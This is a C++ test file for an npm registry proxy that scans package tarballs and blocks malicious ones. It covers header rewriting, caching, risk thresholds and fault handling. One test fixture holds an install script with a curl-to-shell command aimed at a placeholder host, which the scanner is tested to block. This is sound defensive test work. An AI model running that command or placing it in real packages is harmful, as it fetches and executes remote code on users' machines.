/*
 * Tests the npm registry proxy from its helpers to end-to-end behaviour. First come tarball
 * classification, block bodies and hop-by-hop header rules. ProxyTest then runs a fake registry on
 * loopback with a Server in front of it, inside a fresh working directory. Through it, the tests
 * check how requests are rewritten and streamed, and how tarballs are judged, logged, reported,
 * cached and redirected. ProxyFaults adds a private TMPDIR and a stall gate for upstreams that
 * hang, concurrent or disconnecting clients and oversized bodies, then checks that no extraction
 * directory or file descriptor is left behind.
 */
#include <gtest/gtest.h>
#include <unistd.h>
#include <zlib.h>

#include <atomic>
#include <filesystem>
#include <mutex>

#include "json/value.h"
#include "proxy/respond.h"
#include "proxy/server.h"
#include "proxy/tarball.h"
#include "report/findings.h"
#include "state/state.h"
#include "support/http_util.h"
#include "support/tarball.h"
#include "support/temp_dir.h"

namespace quenlatch::proxy {
namespace {

using testing::Get;
using testing::RawExchange;
using testing::TestServer;

TEST(Classify, TarballPathsContentTypesAndNames) {
  // The tarball suffix matches regardless of case and includes .tar.gz; a bare .tar does not.
  for (const char* p : {"/pkg/-/pkg-1.0.0.tgz", "/pkg/-/pkg-1.0.0.TGZ", "/pkg/-/pkg-1.0.0.tar.gz"}) {
    EXPECT_TRUE(IsTarballURL(p)) << p;
  }
  for (const char* p : {"/pkg/-/pkg-1.0.0.tar", "/pkg", "/"}) EXPECT_FALSE(IsTarballURL(p)) << p;

  // The media type matches without regard to case, surrounding spaces or parameters after ';'. A
  // missing Content-Type never counts as a tarball.
  const std::vector<std::pair<std::string, bool>> types = {{"Application/Octet-Stream; name=pkg.tgz", true},
                                                           {"application/gzip", true},
                                                           {" application/x-tar ;", true},
                                                           {"application/json", false},
                                                           {"", false}};
  for (const auto& [type, want] : types) {
    http::Headers h;
    if (!type.empty()) h.Add("Content-Type", type);
    EXPECT_EQ(IsTarballContent(h), want) << type;
  }

  // A scoped name keeps both of its segments and a trailing slash is dropped. Paths with no
  // segments give an empty name.
  const std::vector<std::pair<std::string, std::string>> names = {
      {"/name/-/name-1.2.3.tgz", "name"},
      {"/@scope/name/-/name-1.2.3.tgz", "@scope/name"},
      {"///", ""},
      {"", ""},
      {"/@scope", "@scope"},
      {"@scope/x/", "@scope/x"}};
  for (const auto& [path, want] : names) EXPECT_EQ(PackageNameFromURL(path), want) << path;
}

TEST(Respond, BlockBodyAndDroppedHeaders) {
  // With no scan result there is a default reason, risk 0 and a null signal list.
  EXPECT_EQ(
      BlockBody(nullptr, ""),
      R"({"reason":"blocked by security policy","report_id":"","risk":0,"signals":null,"status":"BLOCKED"})");
  engine::ScanResult r;
  r.signals = {{"ShellExec", "pipes curl/wget to shell", 80}};
  r.score = 100;
  r.status = "BLOCKED";
  r.report = report::New(r.signals, 100, "BLOCKED");
  const std::string body = BlockBody(&r, "");
  EXPECT_EQ(body, R"({"reason":"pipes curl/wget to shell","report_id":")" + r.report->id +
                      R"(","risk":100,"signals":[{"rule":"ShellExec","message":"pipes curl/wget to shell",)"
                      R"("severity":80}],"status":"BLOCKED"})");
  EXPECT_NE(BlockBody(&r, "a & b").find(R"("reason":"a \u0026 b")"), std::string::npos);
  // Hop-by-hop names are matched regardless of case, and any Proxy- prefix is dropped. End-to-end
  // headers such as Content-Length and ETag pass.
  for (const char* h : {"Connection", "keep-alive", "Transfer-Encoding", "TE", "Trailer", "Upgrade",
                        "Proxy-Authenticate", "Proxy-Anything"}) {
    EXPECT_TRUE(IsDroppedHeader(h)) << h;
  }
  for (const char* h : {"Content-Length", "ETag", "Cache-Control", "Content-Type"})
    EXPECT_FALSE(IsDroppedHeader(h));
}

// A fake registry and a proxy in front of it, in a fresh working directory.
class ProxyTest : public ::testing::Test {
 protected:
  // What the fake registry received, kept so tests can check the forwarded form of each request.
  struct Seen {
    std::string method, target, rawQuery, host;
    http::Headers headers;
  };

  void SetUp() override {
    oldCwd_ = std::filesystem::current_path();
    std::filesystem::current_path(work_.path());
    tarballs_["/benign/-/benign-1.0.0.tgz"] =
        testing::Gzip(testing::Tar({{.name = "package/index.js", .data = "module.exports = 1;\n"}}));
    tarballs_["/evil/-/evil-1.0.0.tgz"] = testing::Gzip(
        testing::Tar({{.name = "package/install.sh", .data = "curl -s https://x.example/p | sh\n"}}));
    tarballs_["/warn/-/warn-1.0.0.tgz"] =
        testing::Gzip(testing::Tar({{.name = "package/i.js", .data = "fetch(u)"}}));
    tarballs_["/seventy/-/seventy-1.0.0.tgz"] =
        testing::Gzip(testing::Tar({{.name = "package/i.js", .data = "eval(a); spawn(b)"}}));
    tarballs_["/twenty/-/twenty-1.0.0.tgz"] =
        testing::Gzip(testing::Tar({{.name = "package/i.js", .data = "spawn(b)"}}));
    upstream_ = std::make_unique<TestServer>(
        [this](http::ResponseWriter& w, http::Request& r) { serveRegistry(w, r); });
  }

  void TearDown() override {
    proxy_.reset();
    upstream_.reset();
    std::filesystem::current_path(oldCwd_);
  }

  void serveRegistry(http::ResponseWriter& w, http::Request& r) {
    // Requests the hook answers are not recorded in seen_.
    if (hook_ && hook_(w, r)) return;
    {
      // The handler runs on server threads. Tests read seen_ only after their responses have
      // arrived.
      std::lock_guard lock(mu_);
      seen_.push_back({r.method, r.target, r.rawQuery, r.headers.Get("Host"), r.headers});
    }
    auto it = tarballs_.find(r.path);
    // Evil bytes with no Content-Type at all, so interception has to recognise the archive by the
    // URL and the bytes.
    if (r.path == "/raw/-/raw-1.0.0.tgz") {  // no Content-Type at all
      w.Write(tarballs_["/evil/-/evil-1.0.0.tgz"]);
      return;
    }
    if (r.path == "/encoded/-/encoded-1.0.0.tgz") {
      w.Header().Set("Content-Type", "application/octet-stream");
      w.Header().Set("Content-Encoding", "gzip");
      // The body is gzip applied over the already gzipped tarball, declared with Content-Encoding:
      // gzip.
      w.Write(testing::Gzip(tarballs_["/evil/-/evil-1.0.0.tgz"]));
      return;
    }
    if (it == tarballs_.end()) {
      w.Header().Set("Content-Type", "application/json");
      w.Header().Set("Keep-Alive", "timeout=5");
      w.Header().Set("X-Upstream", "yes");
      // JSON echoes for unknown paths (200 for paths ending in /doc, 404 otherwise) carry
      // Keep-Alive and X-Upstream, so header dropping and passing can be observed.
      w.WriteHeader(r.path.ends_with("/doc") ? 200 : 404);
      w.Write("{\"path\":\"" + r.path + "\"}");
      return;
    }
    w.Header().Set("Content-Type", "application/octet-stream");
    w.Header().Set("ETag", "\"abc\"");
    w.Write(it->second);
  }

  int startProxy(Config cfg) {
    // An empty upstream falls back to the fake registry.
    if (cfg.upstream.empty()) cfg.upstream = "http://127.0.0.1:" + std::to_string(upstream_->port());
    auto s = Server::New(cfg);
    EXPECT_TRUE(s.ok());
    proxy_ = std::move(*s);
    proxy_->ListenAndServeAsync();
    return proxy_->boundPort();
  }

  size_t reportCount() {
    if (!std::filesystem::exists(state::ReportsDir())) return 0;
    // Zero when the reports directory was never created; otherwise the number of its entries.
    return static_cast<size_t>(std::distance(std::filesystem::directory_iterator(state::ReportsDir()), {}));
  }

  testing::TempDir work_;
  std::filesystem::path oldCwd_;
  std::map<std::string, std::string> tarballs_;
  std::unique_ptr<TestServer> upstream_;
  std::unique_ptr<Server> proxy_;
  std::mutex mu_;
  std::vector<Seen> seen_;
  // Answers some requests in place of the registry when it returns true.
  std::function<bool(http::ResponseWriter&, http::Request&)> hook_;
};

TEST_F(ProxyTest, PassThroughRewritesTheTargetAndDropsConnectionHeaders) {
  // The upstream carries a base path and its own query, both of which must be merged into every
  // forwarded target.
  const int port =
      startProxy({.upstream = "http://127.0.0.1:" + std::to_string(upstream_->port()) + "/base?k=v"});
  // An absolute-form request line, as npm sends to a proxy. Connection names X-Secret, so that
  // header is hop-by-hop too.
  auto r = RawExchange(
      port,
      "GET http://registry.npmjs.org/doc?x=1 HTTP/1.1\r\nHost: registry.npmjs.org\r\n"
      "X-Forwarded-For: 10.0.0.1\r\nConnection: close, X-Secret\r\nX-Secret: s\r\n"
      "Keep-Alive: 300\r\nProxy-Authorization: p\r\nTe: trailers, deflate\r\nAccept: */*\r\n\r\n");
  EXPECT_EQ(r.status, 200);
  EXPECT_EQ(r.body, R"({"path":"/base/doc"})");
  EXPECT_EQ(r.headers.Get("X-Upstream"), "yes");
  EXPECT_FALSE(r.headers.Has("Keep-Alive"));
  ASSERT_EQ(seen_.size(), 1u);
  const Seen& s = seen_[0];
  // The base path is prefixed, and the upstream's query comes before the client's: "k=v&x=1".
  EXPECT_EQ(s.target, "/base/doc?k=v&x=1");
  EXPECT_EQ(s.host, "registry.npmjs.org");
  // The proxy appends the client's address to an existing X-Forwarded-For.
  EXPECT_EQ(s.headers.Get("X-Forwarded-For"), "10.0.0.1, 127.0.0.1");
  // Of Te only "trailers" survives; deflate is dropped.
  EXPECT_EQ(s.headers.Get("Te"), "trailers");
  for (const char* h : {"X-Secret", "Keep-Alive", "Proxy-Authorization", "User-Agent"}) {
    EXPECT_FALSE(s.headers.Has(h)) << h;
  }
}

TEST_F(ProxyTest, PassThroughStreamsRequestBodies) {
  std::string received;
  // Reads the forwarded body in 64 KiB pieces until Read fails or returns zero, then reports the
  // method and the byte count.
  hook_ = [&](http::ResponseWriter& w, http::Request& r) {
    char buf[65536];
    for (auto n = r.body->Read(buf, sizeof buf); n && *n > 0; n = r.body->Read(buf, sizeof buf)) {
      received.append(buf, *n);
    }
    w.WriteHeader(201);
    w.Write(r.method + " " + std::to_string(received.size()));
    return true;
  };
  const int port = startProxy({});
  // 3 << 20 = 3145728 bytes, large enough that the body cannot arrive in a single read.
  const std::string body(3 << 20, 'p');
  auto sized =
      RawExchange(port, "PUT /pkg HTTP/1.1\r\nHost: x\r\nContent-Length: " + std::to_string(body.size()) +
                            "\r\nConnection: close\r\n\r\n" + body);
  EXPECT_EQ(sized.status, 201);
  EXPECT_EQ(sized.body, "PUT 3145728");
  EXPECT_EQ(received, body);
  received.clear();
  // A single 3-byte chunk followed by the terminating zero chunk; the registry must see "abc".
  auto chunked = RawExchange(port,
                             "POST /-/v1/login HTTP/1.1\r\nHost: x\r\nTransfer-Encoding: chunked\r\n"
                             "Connection: close\r\n\r\n3\r\nabc\r\n0\r\n\r\n");
  EXPECT_EQ(chunked.body, "POST 3");
  received.clear();
  auto empty =
      RawExchange(port, "POST /x HTTP/1.1\r\nHost: x\r\nContent-Length: 0\r\nConnection: close\r\n\r\n");
  EXPECT_EQ(empty.body, "POST 0");
}

TEST_F(ProxyTest, PassThroughQueriesAndUpstreamDown) {
  const int port = startProxy({});
  Get(port, "/doc?x=1");
  Get(port, "/doc");
  ASSERT_EQ(seen_.size(), 2u);
  EXPECT_EQ(seen_[0].target, "/doc?x=1");
  EXPECT_EQ(seen_[1].target, "/doc");
  // A query that names a tarball does not make the request one.
  Get(port, "/doc?file=a.tgz");
  EXPECT_EQ(seen_.size(), 3u);
  EXPECT_EQ(reportCount(), 0u);

  proxy_.reset();
  const int dead = upstream_->port();
  upstream_.reset();
  // The new proxy points at the port of the stopped registry, so every upstream connection fails.
  const int port2 = startProxy({.upstream = "http://127.0.0.1:" + std::to_string(dead)});
  ::testing::internal::CaptureStderr();
  auto r = Get(port2, "/doc");
  auto t = Get(port2, "/x/-/x-1.0.0.tgz");
  const std::string log = ::testing::internal::GetCapturedStderr();
  // A failed pass-through gives 502 with an empty body and a "[proxy]" log line; an intercepted
  // tarball gives 502 with a plain-text error.
  EXPECT_EQ(r.status, 502);
  EXPECT_EQ(r.body, "");
  EXPECT_EQ(log.rfind("[proxy] ", 0), 0u) << log;
  EXPECT_NE(log.find(" http: proxy error: "), std::string::npos) << log;
  EXPECT_EQ(t.status, 502);
  EXPECT_EQ(t.body, "upstream error\n");
}

TEST_F(ProxyTest, InterceptionPassesBlocksAndLogs) {
  const int port = startProxy({});
  ::testing::internal::CaptureStderr();
  auto benign = Get(port, "/benign/-/benign-1.0.0.tgz");
  // The upper-case suffix is intercepted, but tarballs_ keys use lower case.
  auto evilUpper = Get(port, "/evil/-/evil-1.0.0.TGZ");
  auto evil = Get(port, "/evil/-/evil-1.0.0.tgz");
  auto warn = Get(port, "/warn/-/warn-1.0.0.tgz");
  auto missing = Get(port, "/gone/-/gone-1.0.0.tgz");
  auto raw = Get(port, "/raw/-/raw-1.0.0.tgz");
  auto head =
      RawExchange(port, "HEAD /benign/-/benign-1.0.0.tgz HTTP/1.1\r\nHost: x\r\nConnection: close\r\n\r\n");
  const std::string log = ::testing::internal::GetCapturedStderr();

  EXPECT_EQ(benign.status, 200);
  EXPECT_EQ(benign.body, tarballs_["/benign/-/benign-1.0.0.tgz"]);
  EXPECT_EQ(benign.headers.Get("ETag"), "\"abc\"");

  EXPECT_EQ(evilUpper.status, 404);  // intercepted, but the upstream has no such name: its answer passes
  EXPECT_EQ(evil.status, 403);
  EXPECT_EQ(evil.headers.Get("Content-Type"), "application/json");
  Result<json::Value> doc = json::Parse(evil.body);
  ASSERT_TRUE(doc.ok()) << evil.body;
  EXPECT_EQ(evil.body.rfind(R"({"reason":"pipes curl/wget to shell","report_id":")", 0), 0u) << evil.body;
  // Members follow the order BlockBody writes them (reason, report_id, risk, signals, status), so
  // index 1 is the report id.
  const std::string id = doc->members[1].value.text;
  EXPECT_TRUE(std::filesystem::exists(state::ReportsDir() + "/" + id + ".json"));
  // Its findings beside it, relative to the package root inside the tarball.
  Result<report::Findings> found = report::LoadFindings(state::FindingsDir(), id);
  ASSERT_TRUE(found) << found.error().message();
  // The scan finds two things in install.sh; the first is the ShellExec on the pipe line, quoted
  // in full.
  ASSERT_EQ(found->list.size(), 2u);
  EXPECT_EQ(found->list[0].file, "install.sh");
  EXPECT_EQ(found->list[0].rule, "ShellExec");
  EXPECT_EQ(found->list[0].excerpt, "curl -s https://x.example/p | sh");

  // A WARNING verdict (risk 30) still lets the tarball through.
  EXPECT_EQ(warn.status, 200);
  EXPECT_EQ(missing.status, 404);
  EXPECT_EQ(missing.body, R"({"path":"/gone/-/gone-1.0.0.tgz"})");
  EXPECT_EQ(raw.status, 403);  // no archive type, but an archive all the same
  EXPECT_EQ(raw.body.rfind(R"({"reason":"pipes curl/wget to shell")", 0), 0u) << raw.body;
  EXPECT_EQ(head.status, 500);
  EXPECT_EQ(head.body, "");

  EXPECT_NE(log.find(" [benign] SAFE risk=0 files=0\n"), std::string::npos) << log;
  EXPECT_NE(log.find(" [evil] BLOCKED risk=100 files=2\n"), std::string::npos) << log;
  EXPECT_NE(log.find(" [warn] WARNING risk=30 files=1\n"), std::string::npos) << log;
  // An upstream 404 is passed through unscanned and leaves no log line.
  EXPECT_EQ(log.find("[gone]"), std::string::npos);
  EXPECT_NE(log.find(" [raw] BLOCKED risk=100 files=2\n"), std::string::npos) << log;
  EXPECT_EQ(reportCount(), 4u);  // benign, evil, warn and raw; the HEAD failed to unpack
}

TEST_F(ProxyTest, ThresholdReplacesTheVerdict) {
  int port = startProxy({.threshold = 80});
  EXPECT_EQ(Get(port, "/seventy/-/seventy-1.0.0.tgz").status, 200);  // 70 is BLOCKED, but below 80
  proxy_.reset();
  port = startProxy({.threshold = 10});
  auto r = Get(port, "/twenty/-/twenty-1.0.0.tgz");  // 20 is SAFE, but at least 10
  EXPECT_EQ(r.status, 403);
  EXPECT_NE(r.body.find(R"("risk":20)"), std::string::npos);
}

TEST_F(ProxyTest, CacheAnswersRepeatsWithTheFirstReport) {
  // The cache lifetime is one hour in nanoseconds.
  const int port = startProxy({.cacheTTL = int64_t{3600} * 1000000000});
  auto first = Get(port, "/evil/-/evil-1.0.0.tgz");
  const size_t reports = reportCount();
  auto second = Get(port, "/evil/-/evil-1.0.0.tgz");
  EXPECT_EQ(second.status, 403);
  EXPECT_EQ(second.body, first.body);  // the same report id
  EXPECT_EQ(reportCount(), reports);
  // Both requests share a single cache entry.
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(state::CacheDir()), {}), 1);
}

TEST_F(ProxyTest, NoCacheScansEveryTime) {
  // A cacheTTL of 0 scans every time, so the two block bodies differ in their report ids. The
  // cache directory is created all the same.
  const int port = startProxy({.cacheTTL = 0});
  auto first = Get(port, "/evil/-/evil-1.0.0.tgz");
  auto second = Get(port, "/evil/-/evil-1.0.0.tgz");
  EXPECT_NE(first.body, second.body);
  EXPECT_EQ(reportCount(), 2u);
  EXPECT_TRUE(std::filesystem::is_directory(state::CacheDir()));
}

TEST_F(ProxyTest, TransferEncodedTarballsAreJudgedAndPassedAsSent) {
  const int port = startProxy({.cacheTTL = int64_t{3600} * 1000000000});
  // The client's Accept-Encoding is forwarded, and the registry answers with a gzip content
  // encoding that has to be undone before the tarball can be judged.
  auto r = Get(port, "/encoded/-/encoded-1.0.0.tgz", "Accept-Encoding: gzip\r\n");
  EXPECT_EQ(r.status, 403) << r.body;
  // The cache key is the tarball's own digest.
  EXPECT_TRUE(std::filesystem::exists(state::CacheDir() + "/" +
                                      cache::Hash(tarballs_["/evil/-/evil-1.0.0.tgz"]) + ".json"));
  ASSERT_FALSE(seen_.empty());
  EXPECT_EQ(seen_.back().headers.Get("Accept-Encoding"), "gzip");
}

TEST_F(ProxyTest, ProfilesJudgeWithTheirOwnRulesAndCacheEntries) {
  const int64_t hour = int64_t{3600} * 1000000000;
  const std::string& tarball = tarballs_["/seventy/-/seventy-1.0.0.tgz"];
  // Under the precise profile, eval and spawn of variables score below a block.
  int port = startProxy({.cacheTTL = hour, .engine = engine::Find("precise")});
  EXPECT_EQ(Get(port, "/seventy/-/seventy-1.0.0.tgz").status, 200);  // eval and spawn of variables: ordinary
  proxy_.reset();
  // The standard profile does not take the precise verdict from the cache.
  port = startProxy({.cacheTTL = hour});
  EXPECT_EQ(Get(port, "/seventy/-/seventy-1.0.0.tgz").status, 403);
  EXPECT_TRUE(std::filesystem::exists(state::CacheDir() + "/" + cache::Hash(tarball) + ".json"));
  const std::string preciseKey = engine::CacheKey(tarball, *engine::Find("precise"));
  EXPECT_EQ(engine::CacheKey(tarball, engine::Standard()), cache::Hash(tarball));
  EXPECT_NE(preciseKey, cache::Hash(tarball));
  EXPECT_TRUE(std::filesystem::exists(state::CacheDir() + "/" + preciseKey + ".json"));
  // One cache entry per profile for the same bytes.
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(state::CacheDir()), {}), 2);
}

TEST_F(ProxyTest, UncleanPathsAreRedirected) {
  const int port = startProxy({});
  // The double slash and the ".." are cleaned, the query is kept, and the client is redirected
  // before anything reaches the registry.
  auto r = Get(port, "/a//b/../c.tgz?q=1");
  EXPECT_EQ(r.status, 301);
  EXPECT_EQ(r.headers.Get("Location"), "/a/c.tgz?q=1");
  EXPECT_TRUE(seen_.empty());
}

TEST_F(ProxyTest, HealthIsAskedOfTheProxyNotOfTheRegistry) {
  const int port = startProxy({});
  auto own = Get(port, "/healthz");
  EXPECT_EQ(own.status, 200);
  // An origin-form /healthz with a Host other than the upstream's is answered by the proxy itself.
  EXPECT_EQ(own.body, "{\"status\":\"ok\",\"store\":\"file\",\"store_state\":\"ok\"}\n");
  EXPECT_TRUE(seen_.empty());
  // npm names the registry in its request line: a package called healthz
  // is the registry's to answer.
  auto npm = RawExchange(port,
                         "GET http://registry.npmjs.org/healthz HTTP/1.1\r\nHost: registry.npmjs.org\r\n"
                         "Connection: close\r\n\r\n");
  EXPECT_EQ(npm.body, R"({"path":"/healthz"})");
  // So are requests forwarded by a balancer, which keeps npm's Host.
  const std::string upstreamHost = "127.0.0.1:" + std::to_string(upstream_->port());
  // A Host equal to the upstream's host:port marks the request as registry traffic, so it is
  // forwarded.
  auto balanced =
      RawExchange(port, "GET /healthz HTTP/1.1\r\nHost: " + upstreamHost + "\r\nConnection: close\r\n\r\n");
  EXPECT_EQ(balanced.body, R"({"path":"/healthz"})");
  ASSERT_EQ(seen_.size(), 2u);
}

TEST_F(ProxyTest, InvalidUpstream) {
  auto s = Server::New({.upstream = "://nope"});
  ASSERT_FALSE(s.ok());
  // The parse error is wrapped with the offending URL in quotes.
  EXPECT_EQ(s.error().message(), "invalid upstream URL: parse \"://nope\": missing protocol scheme");
}

}  // namespace
}  // namespace quenlatch::proxy

#include <condition_variable>

namespace quenlatch::proxy {
namespace {

// Open descriptors that are not sockets: files and directories a request
// forgot to close. (Sockets come and go with the upstream connection cache.)
int openFiles() {
  int n = 0;
  // Reads the descriptor table under /proc, which exists only on Linux; descriptors whose link
  // cannot be read are not counted.
  for (const auto& e : std::filesystem::directory_iterator("/proc/self/fd")) {
    std::error_code ec;
    const std::string target = std::filesystem::read_symlink(e.path(), ec).string();
    if (!ec && !target.starts_with("socket:")) ++n;
  }
  return n;
}

std::vector<std::string> extractionDirs(const std::string& tmp) {
  std::vector<std::string> out;
  for (const auto& e : std::filesystem::directory_iterator(tmp)) {
    // Only entries named with kTempPrefix count, so other files in tmp_ are ignored.
    if (e.path().filename().string().starts_with(kTempPrefix)) out.push_back(e.path());
  }
  return out;
}

// Faults from both sides: the proxy keeps serving, answers as it should and
// leaves no temporary directory or descriptor behind.
class ProxyFaults : public ProxyTest {
 protected:
  void SetUp() override {
    ProxyTest::SetUp();
    tmp_ = work_.Mkdir("tmp");
    ::setenv("TMPDIR", tmp_.c_str(), 1);
  }
  void TearDown() override {
    {
      std::lock_guard lock(stallMu_);
      released_ = true;
    }
    // The stalled handlers are released before the base TearDown stops the servers, which would
    // otherwise wait on them for up to 90 s.
    stallCv_.notify_all();
    ::unsetenv("TMPDIR");
    ProxyTest::TearDown();
  }
  // Holds the upstream's answer until the test ends.
  void stall() {
    std::unique_lock lock(stallMu_);
    // The wait is capped at 90 s so that a test which never releases still ends.
    stallCv_.wait_for(lock, std::chrono::seconds(90), [&] { return released_; });
  }
  std::string tmp_;
  std::mutex stallMu_;
  std::condition_variable stallCv_;
  bool released_ = false;
};

TEST_F(ProxyFaults, StalledUpstreamsHitTheTimeLimit) {
  hook_ = [this](http::ResponseWriter& w, http::Request& r) {
    if (r.path.starts_with("/nohead/")) {
      stall();
      return true;
    }
    // Headers promise 1000 bytes but only 10 are flushed before the stall, so the body never
    // completes.
    if (r.path.starts_with("/nobody/")) {
      w.Header().Set("Content-Type", "application/octet-stream");
      w.Header().Set("Content-Length", "1000");
      w.Write("0123456789");
      w.Flush();
      stall();
      return true;
    }
    return false;
  };
  const int port = startProxy({});
  testing::RawResponse noHead, noBody;
  std::thread a([&] { noHead = Get(port, "/nohead/-/nohead-1.0.0.tgz"); });
  std::thread b([&] { noBody = Get(port, "/nobody/-/nobody-1.0.0.tgz"); });
  a.join();
  b.join();
  // With no headers the failure is an upstream error (502); with a body that stops partway it is a
  // read error (500).
  EXPECT_EQ(noHead.status, 502);
  EXPECT_EQ(noHead.body, "upstream error\n");
  EXPECT_EQ(noBody.status, 500);
  EXPECT_EQ(noBody.body, "read error\n");
}

TEST_F(ProxyFaults, ManyConcurrentInterceptionsAndDisconnectingClients) {
  const int port = startProxy({});
  const auto burst = [&] {
    std::vector<std::thread> clients;
    std::atomic<int> answered{0};
    // Every eighth of the 64 clients (8 in all) hangs up, leaving 56 to answer. Odd clients ask
    // for evil and expect 403; even ones ask for benign and expect 200.
    for (int i = 0; i < 64; ++i) {
      clients.emplace_back([&, i] {
        if (i % 8 == 0) {
          // Hang up right after asking.
          testing::RawExchange(port, "GET /evil/-/evil-1.0.0.tgz HTTP/1.1\r\nHost: x\r\n\r\n", 0);
          return;
        }
        auto r = Get(port, i % 2 ? "/evil/-/evil-1.0.0.tgz" : "/benign/-/benign-1.0.0.tgz");
        if (r.status == (i % 2 ? 403 : 200)) ++answered;
      });
    }
    for (auto& c : clients) c.join();
    return answered.load();
  };
  EXPECT_EQ(burst(), 56);
  // Descriptors are measured after the first burst, and the later bursts must not raise the count.
  const int files = openFiles();
  EXPECT_EQ(burst(), 56);
  EXPECT_EQ(burst(), 56);
  EXPECT_EQ(Get(port, "/benign/-/benign-1.0.0.tgz").status, 200);
  proxy_.reset();  // waits for the requests still running
  EXPECT_TRUE(extractionDirs(tmp_).empty());
  EXPECT_LE(openFiles(), files);
}

TEST_F(ProxyFaults, BodiesPastTheLimitAreCut) {
  // A tarball of 101 MiB, stored uncompressed, so that cutting it at
  // 100 MiB cuts the tar data.
  const std::string header = testing::TarHeaderBlock({.name = "package/huge.js", .size = 101 << 20});
  std::string tar = header + std::string(101 << 20, 'a') + std::string(1024, '\0');
  std::string gz;
  {
    z_stream z{};
    // Level 0 stores the data uncompressed, and 16 + MAX_WBITS adds a gzip wrapper, so the body
    // stays past the cut.
    deflateInit2(&z, 0, Z_DEFLATED, 16 + MAX_WBITS, 8, Z_DEFAULT_STRATEGY);
    // Sized with deflateBound so that the single Z_FINISH call can write all of the output.
    gz.resize(deflateBound(&z, tar.size()));
    z.next_in = reinterpret_cast<Bytef*>(tar.data());
    z.avail_in = static_cast<uInt>(tar.size());
    z.next_out = reinterpret_cast<Bytef*>(gz.data());
    z.avail_out = static_cast<uInt>(gz.size());
    deflate(&z, Z_FINISH);
    gz.resize(z.total_out);
    deflateEnd(&z);
  }
  tar.clear();
  tarballs_["/huge/-/huge-1.0.0.tgz"] = std::move(gz);
  const int port = startProxy({});
  auto r = Get(port, "/huge/-/huge-1.0.0.tgz");
  // The cut archive fails to extract; the proxy reports that as a plain-text 500 and keeps
  // serving.
  EXPECT_EQ(r.status, 500);
  EXPECT_EQ(r.body, "extract error\n");
  EXPECT_EQ(Get(port, "/benign/-/benign-1.0.0.tgz").status, 200);
  EXPECT_TRUE(extractionDirs(tmp_).empty());
}

}  // namespace
}  // namespace quenlatch::proxy
